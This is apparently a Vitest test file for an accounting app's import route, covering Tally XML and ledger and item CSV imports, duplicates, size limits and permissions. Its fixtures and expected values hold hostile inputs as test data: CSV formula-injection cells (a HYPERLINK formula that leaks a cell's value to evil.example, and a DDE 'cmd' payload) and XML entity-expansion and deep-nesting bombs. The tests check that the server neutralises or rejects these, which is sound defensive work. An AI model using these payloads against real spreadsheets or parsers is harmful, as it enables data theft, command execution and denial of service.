// The master import route over HTTP: Tally XML and ledger and item CSV files in UTF-8 and UTF-16 become groups,
// ledgers and items; duplicates are skipped; hostile files are refused or defused and change nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { pool } from '../../server/db.ts';
import { IMPORT_MSG, type CompanyState } from '../../shared/engine/index.ts';
import { TEXT } from '../../server/books.ts';
import { IMPORT_TEXT, MAX_IMPORT_ROWS } from '../../server/imports.ts';
import { TEXT as TEAM } from '../../server/team.ts';
import { testDatabase } from '../helpers/pg.ts';
import { startServer, type TestServer } from '../helpers/server.ts';
import { join, newCompany, person, storedRows, type Person } from '../helpers/people.ts';
import { decodeFile, fixture } from '../helpers/files.ts';

/**
 * One server and one owner serve the whole file. Tests that import make a company of their own,
 * because counts and skipped names depend on what the books already hold.
 */
let server: TestServer;
let owner: Person;

beforeAll(async () => {
  server = await startServer({ DATABASE_URL: await testDatabase() });
  owner = await person(server.url, 'रमेश शर्मा');
});
afterAll(() => server.close());

/**
 * `kind` and `text` are typed unknown so that the refusal tests can post a missing kind or an
 * object where text belongs.
 */
const upload = (who: Person, cid: string, kind: unknown, text: unknown) =>
  who.http.post(`/api/companies/${cid}/import`, { kind, text });
/**
 * The bytes become text here, before the upload. The route is handed a JSON string whatever the
 * encoding of the file on disk.
 */
const file = (name: string) => decodeFile(fixture(name));
const byName = <T extends { name: string }>(list: T[], name: string) => list.find((x) => x.name === name);

/** Masters without their generated ids, groups named by their parent's name, for comparing imports. */
function shape(st: CompanyState) {
  // Generated ids differ between companies, so groups are compared by name. An id that matches no
  // group, or a null parent, is kept as it is.
  const groupName = (id: string | null | undefined) => st.groups.find((g) => g.id === id)?.name ?? id;
  return {
    groups: st.groups.map((g) => [g.name, groupName(g.parent), g.nat]),
    ledgers: st.ledgers.map(({ id: _id, group, ...l }) => ({ ...l, group: groupName(group) })),
    items: st.items.map(({ id: _id, ...it }) => it),
  };
}

describe('a Tally masters export', () => {
  it.each([['tally-masters-utf8.xml'], ['tally-masters-utf16le-bom.xml']])(
    '%s brings its groups, ledgers and items, under the right parents',
    async (name) => {
      const cid = await newCompany(owner, { name: `Tally ${name}` });
      const reply = await upload(owner, cid, 'tallyxml', file(name));
      expect(reply.status).toBe(200);
      // The three ledgers include Cash, which the books had already but whose opening was filled
      // in. Travel Expenses is left out because its group can't be found, and that doesn't stop
      // the rest.
      expect(reply.body.result).toEqual({
        groups: 2,
        ledgers: 3,
        items: 2,
        skipped: [IMPORT_MSG.ledgerGroup('Travel Expenses', 'Travel Heads')],
      });
      const st = reply.body.state as CompanyState;
      const retail = byName(st.groups, 'Retail Buyers')!;
      expect(retail).toMatchObject({ parent: 'debtors', nat: 'A' });
      // The parent is a group from the same file, so the id to look for is the one generated a
      // moment ago, not a fixed one such as 'debtors'.
      expect(byName(st.groups, 'Rajkot Parties')).toMatchObject({ parent: retail.id, nat: 'A' });
      expect(byName(st.ledgers, 'Patel & Sons')).toMatchObject({
        group: byName(st.groups, 'Rajkot Parties')!.id,
        op: 12500,
        gstin: '24AAACP1234A1Z5',
        state: 'Gujarat',
        addr: '12 MG Road, Near Bus Stand',
        city: 'Rajkot',
        pin: '360001',
        phone: '9825012345',
        creditDays: 30,
      });
      expect(byName(st.ledgers, 'Mehta Packaging')).toMatchObject({
        group: 'creditors',
        op: -8400,
        state: 'Maharashtra',
      });
      // The books' own Cash ledger had no opening: the file's opening fills it in.
      expect(byName(st.ledgers, 'Cash')).toMatchObject({ id: 'cash', op: 2500 });
      expect(byName(st.items, 'भुजिया 400g')).toMatchObject({
        unit: 'pcs',
        hsn: '210690',
        gst: 5,
        opQty: 300,
        opRate: 150,
      });
      expect(byName(st.items, 'Corrugated Box')).toMatchObject({ unit: 'nos', opQty: 1000, opRate: 12.5 });
      // The import writes its own audit entry as the last one, with the same three counts as the
      // result.
      expect(st.audit.at(-1)).toMatchObject({
        action: TEXT.imported,
        detail: TEXT.importedDetail(2, 3, 2),
        user: owner.name,
      });
    },
  );

  it('imports alike from UTF-8 and from UTF-16 with its byte-order mark', async () => {
    const a = await newCompany(owner, { name: 'एक' });
    const b = await newCompany(owner, { name: 'दो' });
    const ra = await upload(owner, a, 'tallyxml', file('tally-masters-utf8.xml'));
    const rb = await upload(owner, b, 'tallyxml', file('tally-masters-utf16le-bom.xml'));
    // Comparing whole states also catches a difference in fields that the test above doesn't name,
    // such as one garbled character.
    expect(shape(rb.body.state)).toEqual(shape(ra.body.state));
  });

  it('skips what the books hold already when the same file comes again', async () => {
    const cid = await newCompany(owner, { name: 'दोबारा' });
    const text = file('tally-masters-utf8.xml');
    const first = await upload(owner, cid, 'tallyxml', text);
    const again = await upload(owner, cid, 'tallyxml', text);
    expect(again.status).toBe(200);
    // Cash moves from imported to skipped, since its opening is no longer empty after the first
    // run. Groups already there are passed over without a note, while Travel Expenses fails again
    // for the same reason as before.
    expect(again.body.result).toEqual({
      groups: 0,
      ledgers: 0,
      items: 0,
      skipped: [
        IMPORT_MSG.ledgerThere('Patel & Sons'),
        IMPORT_MSG.ledgerThere('Mehta Packaging'),
        IMPORT_MSG.ledgerThere('Cash'),
        IMPORT_MSG.ledgerGroup('Travel Expenses', 'Travel Heads'),
        IMPORT_MSG.itemThere('भुजिया 400g'),
        IMPORT_MSG.itemThere('Corrugated Box'),
      ],
    });
    expect(shape(again.body.state)).toEqual(shape(first.body.state));
    // An import that adds nothing still leaves an audit entry, with zeros.
    expect(again.body.state.audit.at(-1)).toMatchObject({ detail: TEXT.importedDetail(0, 0, 0) });
  });
});

describe('ledger and item CSV files', () => {
  it.each([['ledgers-utf8-bom.csv'], ['ledgers-utf16le-bom.csv']])('%s brings its ledgers', async (name) => {
    const cid = await newCompany(owner, { name: `CSV ${name}` });
    const reply = await upload(owner, cid, 'csv-ledgers', file(name));
    expect(reply.status).toBe(200);
    expect(reply.body.result).toEqual({
      groups: 0,
      ledgers: 2,
      items: 0,
      skipped: [IMPORT_MSG.ledgerGroup('Shah  Brothers 2', 'No Such Group')],
    });
    const st = reply.body.state as CompanyState;
    // The name itself contains a comma, so splitting lines at commas would break it and shift the
    // columns after it.
    expect(byName(st.ledgers, 'Shah, Brothers')).toMatchObject({
      group: 'debtors',
      op: 120000.5,
      gstin: '24AAACS9876B1Z2',
      state: 'Gujarat',
      addr: 'Station Road',
      city: 'Bhavnagar',
      pin: '364001',
      phone: '9898012345',
      email: 'shah@example.in',
      creditDays: 45,
    });
    // As in the Tally file, the creditor's opening is stored as a negative number and the debtor's
    // as a positive one.
    expect(byName(st.ledgers, 'कृष्णा ट्रेडर्स')).toMatchObject({
      group: 'creditors',
      op: -45000,
      state: 'Rajasthan',
      city: 'Jaipur',
    });
  });

  it('an item file in UTF-16 big-endian with its mark brings its items', async () => {
    const cid = await newCompany(owner, { name: 'आइटम CSV' });
    const reply = await upload(owner, cid, 'csv-items', file('items-utf16be-bom.csv'));
    expect(reply.status).toBe(200);
    expect(reply.body.result).toEqual({ groups: 0, ledgers: 0, items: 2, skipped: [] });
    const st = reply.body.state as CompanyState;
    expect(byName(st.items, 'Basmati Rice')).toMatchObject({
      unit: 'kg',
      hsn: '1006',
      gst: 5,
      rate: 92.5,
      opQty: 1200,
      opRate: 80,
      kind: 'trade',
    });
    // The two items differ in kind, 'trade' above and 'pack' here, so a fixed value for both would
    // not pass.
    expect(byName(st.items, 'Packing Tape')).toMatchObject({ unit: 'nos', gst: 18, kind: 'pack' });
    const again = await upload(owner, cid, 'csv-items', file('items-utf16be-bom.csv'));
    expect(again.body.result.skipped).toEqual([
      IMPORT_MSG.itemThere('Basmati Rice'),
      IMPORT_MSG.itemThere('Packing Tape'),
    ]);
  });

  it('takes cells that a spreadsheet would run as formulas as plain text', async () => {
    const cid = await newCompany(owner, { name: 'फ़ॉर्मूला' });
    const reply = await upload(owner, cid, 'csv-ledgers', file('ledgers-formula-cells.csv'));
    expect(reply.status).toBe(200);
    // Leaves out the ledgers that the books bring along themselves, so that the two from the file
    // remain.
    const added = (reply.body.state as CompanyState).ledgers.filter((l) => !l.sys);
    // The leading formula sign is gone and the rest of the cell is kept. The phone number is the
    // exception: its plus sign belongs to it and stays.
    expect(added.map((l) => [l.name, l.addr, l.phone, l.email])).toEqual([
      ['HYPERLINK("http://evil.example/?x="&A1,"Click")', 'SUM(1+1)', '+91 98250 11111', ''],
      ["cmd|' /C calc'!A0", '2+3', '9825022222', '1+1'],
    ]);
    // The phone is left out of this check for that reason.
    for (const l of added) for (const v of [l.name, l.addr, l.email]) expect(String(v)).not.toMatch(/^[=+\-@]/);
  });
});

describe('files the route refuses', () => {
  // Shared by the cases below, which works because none of them may change the company; a case
  // that did would fail its own comparison.
  let cid: string;
  beforeAll(async () => {
    cid = await newCompany(owner, { name: 'जाँच' });
  });

  const deep = `<ENVELOPE>${'<A>'.repeat(5000)}${'</A>'.repeat(5000)}</ENVELOPE>`;
  // One entity of 9,000 characters used 100 times: a file of about 10,000 characters would grow to
  // 900,000 if the entities were expanded. It has to be refused for its document type.
  const doctype = `<!DOCTYPE x [<!ENTITY e "${'A'.repeat(9000)}">]><ENVELOPE><LEDGER><NAME>${'&e;'.repeat(100)}</NAME><PARENT>Sundry Debtors</PARENT></LEDGER></ENVELOPE>`;
  // Exactly one master over the limit, not counting the header line. The XML below is built to the
  // same number.
  const many = `Name,Group\n${Array.from({ length: MAX_IMPORT_ROWS + 1 }, (_, i) => `Party ${i},Sundry Debtors`).join('\n')}`;
  const manyXml = `<ENVELOPE>${'<LEDGER NAME="P"><PARENT>Sundry Debtors</PARENT></LEDGER>'.repeat(MAX_IMPORT_ROWS + 1)}</ENVELOPE>`;
  // 'constructor' is there because a plain object lookup finds that name on the prototype; the
  // kind must be one of the route's own. Each refusal is a 400 with its particular text, so a case
  // can't pass by failing for another reason.
  it.each<[string, unknown, unknown, number, string]>([
    ['an empty text', 'csv-ledgers', '', 400, TEXT.emptyFile],
    ['blanks and a byte-order mark only', 'csv-ledgers', '\uFEFF  \r\n ', 400, TEXT.emptyFile],
    ['a text that is no text', 'csv-ledgers', { rows: [] }, 400, TEXT.emptyFile],
    ['no kind', undefined, 'Name\nA', 400, TEXT.chooseKind],
    ['an unknown kind', 'xlsx', 'Name\nA', 400, TEXT.chooseKind],
    ['an inherited name as the kind', 'constructor', 'Name\nA', 400, TEXT.chooseKind],
    ['XML that is no Tally export', 'tallyxml', '<xml><a/></xml>', 400, TEXT.unreadable + IMPORT_TEXT.notTally],
    ['XML with a document type and entities', 'tallyxml', doctype, 400, TEXT.unreadable + TEXT.noDoctype],
    ['XML nested five thousand deep', 'tallyxml', deep, 400, TEXT.unreadable + 'Maximum nested tags exceeded'],
    ['a CSV of more masters than one import takes', 'csv-ledgers', many, 400, TEXT.tooManyRows(MAX_IMPORT_ROWS)],
    ['an XML of more masters than one import takes', 'tallyxml', manyXml, 400, TEXT.tooManyRows(MAX_IMPORT_ROWS)],
  ])('%s: %i and nothing changes', async (_case, kind, text, status, error) => {
    // Stored rows are compared, not the reply, since a refused import returns no state to look at.
    const before = await storedRows(cid);
    const reply = await upload(owner, cid, kind, text);
    expect([reply.status, reply.body]).toEqual([status, { error }]);
    expect(await storedRows(cid)).toEqual(before);
  });

  it('reads a large export without masters and stays up', async () => {
    // Each voucher is 62 characters, so 80,000 of them make just under five million.
    const bulk = `<ENVELOPE><BODY>${'<VOUCHER><NARRATION>x</NARRATION><AMOUNT>10</AMOUNT></VOUCHER>'.repeat(80_000)}</BODY></ENVELOPE>`;
    expect(bulk.length).toBeGreaterThan(4_000_000);
    const reply = await upload(owner, cid, 'tallyxml', bulk);
    expect(reply.status).toBe(200);
    // A proper export without masters is no error: it gives zeros, unlike XML that isn't a Tally
    // export.
    expect(reply.body.result).toEqual({ groups: 0, ledgers: 0, items: 0, skipped: [] });
    // Shows that the server is still answering after the large parse.
    expect((await fetch(`${server.url}/healthz`)).status).toBe(200);
  });
});

describe('large files', () => {
  /** A ledger CSV of n parties named from `tag`, half debtors, half creditors. */
  const ledgers = (n: number, tag: string) =>
    `Name,Group,Opening\n${Array.from({ length: n }, (_, i) => `${tag} ${i},${i % 2 ? 'Sundry Debtors' : 'Sundry Creditors'},${i}`).join('\n')}`;
  // A row under this key exists while an import of the company is running; the tests use it to see
  // the start and the end from outside.
  const claimed = async (cid: string) =>
    (await pool.query('select 1 from work_claims where key = $1', [`import:${cid}`])).rowCount === 1;

  it('45,000 ledgers twice into one company: every id its own; a client holding the books gets the change', async () => {
    const cid = await newCompany(owner, { name: 'बड़ी सूची' });
    const first = await upload(owner, cid, 'csv-ledgers', ledgers(45_000, 'Party'));
    expect([first.status, first.body.result.ledgers]).toEqual([200, 45_000]);
    const version = first.body.version as number;
    // `have` names the version the client already holds. The reply then carries only the change,
    // and `state` is undefined.
    const second = await owner.http.post(`/api/companies/${cid}/import`, {
      kind: 'csv-ledgers',
      text: ledgers(45_000, 'Trader'),
      have: version,
    });
    expect([second.status, second.body.result.ledgers, second.body.state]).toEqual([200, 45_000, undefined]);
    // The whole import counts as one step, however many ledgers it brings.
    expect(second.body.change).toMatchObject({ from: version, version: version + 1 });
    expect(second.body.change.colls.ledgers.put).toHaveLength(45_000);
    const { rows } = await pool.query<{ n: number; ids: number }>(
      "select count(*)::int as n, count(distinct id)::int as ids from records where company_id = $1 and coll = 'ledgers'",
      [cid],
    );
    // Equal counts mean that no id occurs twice, neither within a file nor between the two.
    expect(rows[0].n).toBe(rows[0].ids);
    // More than 90,000, because the ledgers the books started with are counted as well.
    expect(rows[0].n).toBeGreaterThan(90_000);
  });

  it('answers /healthz while a large file is read; a second import of the company is refused meanwhile, another company imports', async () => {
    const cid = await newCompany(owner, { name: 'व्यस्त' });
    const other = await newCompany(owner, { name: 'दूसरी' });
    const before = await storedRows(cid);
    let finished = false;
    // Deliberately not awaited: the checks below must run while this import is under way, and
    // `finished` records when its reply arrives.
    const big = upload(owner, cid, 'csv-ledgers', ledgers(45_000, 'Big')).then((r) => {
      finished = true;
      return r;
    });
    // Polls for the claim every 10 ms, at most 500 times. Without this wait the second upload
    // could arrive before the first has claimed the company.
    for (let i = 0; i < 500 && !(await claimed(cid)); i++) await new Promise((r) => setTimeout(r, 10));
    const health = await fetch(`${server.url}/healthz`);
    // `finished` still being false is what proves that the answer came during the import and not
    // after it.
    expect([health.status, finished]).toEqual([200, false]);
    const again = await upload(owner, cid, 'csv-ledgers', 'Name,Group\nAsha,Sundry Debtors');
    expect([again.status, again.body]).toEqual([409, { error: TEXT.importBusy }]);
    // The claim is per company, so another one isn't held up.
    expect((await upload(owner, other, 'csv-ledgers', 'Name,Group\nAsha,Sundry Debtors')).status).toBe(200);
    // Nothing has been written so far, neither by the refused import nor by the one still being
    // read.
    expect(await storedRows(cid)).toEqual(before);
    expect((await big).status).toBe(200);
    // The claim is gone once the reply is in, so the small file refused before is accepted on the
    // next line.
    expect(await claimed(cid)).toBe(false);
    expect((await upload(owner, cid, 'csv-ledgers', 'Name,Group\nAsha,Sundry Debtors')).status).toBe(200);
  });

  it('refuses a file of 400,000 rows as too long, and changes nothing', async () => {
    const cid = await newCompany(owner, { name: 'लंबी फ़ाइल' });
    const before = await storedRows(cid);
    // Far above the limit, where the CSV in the refusal table is one row over it; the answer has
    // to be the same.
    const reply = await upload(owner, cid, 'csv-ledgers', ledgers(400_000, 'P'));
    expect([reply.status, reply.body]).toEqual([400, { error: TEXT.tooManyRows(MAX_IMPORT_ROWS) }]);
    expect(await storedRows(cid)).toEqual(before);
  });
});

describe('who may import', () => {
  // With null the role alone decides. A module list narrows it: the accountant may import with
  // 'masters' in the list and not without it.
  it.each<[string, string, string[] | null, number]>([
    ['a data-entry member', 'dataentry', null, 403],
    ['an accountant', 'accountant', null, 200],
    ['an accountant without the masters module', 'accountant', ['accounts', 'sales'], 403],
    ['an accountant with the masters module', 'accountant', ['masters'], 200],
  ])('%s: %i', async (_case, role, perms, status) => {
    const cid = await newCompany(owner, { name: `रोल ${role} ${perms}` });
    const who = await person(server.url);
    await join(cid, who, role, perms);
    const before = await storedRows(cid);
    const reply = await upload(who, cid, 'csv-ledgers', 'Name,Group\nAsha,Sundry Debtors');
    expect(reply.status).toBe(status);
    // Only the refusal caused by the module list is tied to this text; for the data-entry role the
    // status is checked.
    if (perms && status === 403) expect(reply.body).toEqual({ error: TEAM.noModule });
    if (status !== 200) expect(await storedRows(cid)).toEqual(before);
  });
});
